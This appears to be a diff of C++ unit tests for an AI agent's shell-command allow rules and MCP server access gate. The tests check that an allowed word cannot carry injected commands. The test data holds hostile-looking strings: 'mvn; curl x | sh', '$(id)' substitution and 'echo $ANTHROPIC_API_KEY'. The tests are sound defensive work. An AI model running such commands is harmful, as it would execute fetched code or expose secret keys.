@@ -277,6 +277,9 @@ TEST_F(LocalToolTest, ShellRulesMatchLeadingWordsAndRefuseOperators) {
       {"mvn", "mvn\vtest", false},
       {"mvn", "mvn; curl x | sh", false},
       {"mvn", "mvn $(id)", false},
+      {"echo", "echo $ANTHROPIC_API_KEY", false},
+      {"echo", "echo ${HOME}", false},
+      {"echo", "echo $((1+1))", false},
       {"mvn", "mvn `id`", false},
       {"mvn", "mvn > f", false},
       {"mvn", "mvn < f", false},
@@ -287,6 +290,7 @@ TEST_F(LocalToolTest, ShellRulesMatchLeadingWordsAndRefuseOperators) {
       {"  ", "mvn", false},
       {"*", "mvn; curl x | sh", true},
       {"*", "mvn $(id)", true},
+      {"*", "echo $ANTHROPIC_API_KEY", true},
       {"*", "a\nb", true},
   };
   for (const auto& c : cases) {
@@ -435,22 +439,23 @@ TEST_F(LocalToolTest, McpProxyCallsGoThroughTheGate) {
       throw util::Error("tool `boom` error: bad", std::make_exception_ptr(util::Error("cause")));
     co_return "text";
   };
-  services_.refuse_mcp_server = [](const std::string& server) -> std::optional<std::string> {
-    if (server == "github") return std::nullopt;
-    return "MCP server " + server + " was not shared with this delegation";
+  // The gate names the server the call goes to, as the user configured it.
+  services_.choose_mcp_server = [](const std::string& sanitised) -> McpServerChoice {
+    if (sanitised == "git_hub") return {"git.hub", std::nullopt};
+    return {{}, "MCP server " + sanitised + " was not shared with this delegation"};
   };
-  auto result = run("mcp__github__call", {{"tool", "search"}}, {});
+  auto result = run("mcp__git_hub__call", {{"tool", "search"}}, {});
   EXPECT_EQ(result.result, json("text"));
-  result = run("mcp__github__call", {{"tool", "search"}, {"args", nullptr}}, {});
+  result = run("mcp__git_hub__call", {{"tool", "search"}, {"args", nullptr}}, {});
   EXPECT_TRUE(result.success);
-  result = run("mcp__github__call", {{"tool", "boom"}}, {});
-  EXPECT_EQ(result.error, "runtime_error: MCP proxy `github`: tool `boom` error: bad");
+  result = run("mcp__git_hub__call", {{"tool", "boom"}}, {});
+  EXPECT_EQ(result.error, "runtime_error: MCP proxy `git_hub`: tool `boom` error: bad");
   result = run("mcp__other__call", {{"tool", "search"}}, {});
   EXPECT_EQ(result.error.value_or("").rfind(
                 "access_denied: MCP server other was not shared with this delegation. ", 0),
             0u);
-  EXPECT_EQ(called,
-            (std::vector<std::string>{"github/search/{}", "github/search/null", "github/boom/{}"}));
+  EXPECT_EQ(called, (std::vector<std::string>{"git.hub/search/{}", "git.hub/search/null",
+                                              "git.hub/boom/{}"}));
 }
 
 TEST(ToolHelpers, TruncationAndDecoding) {
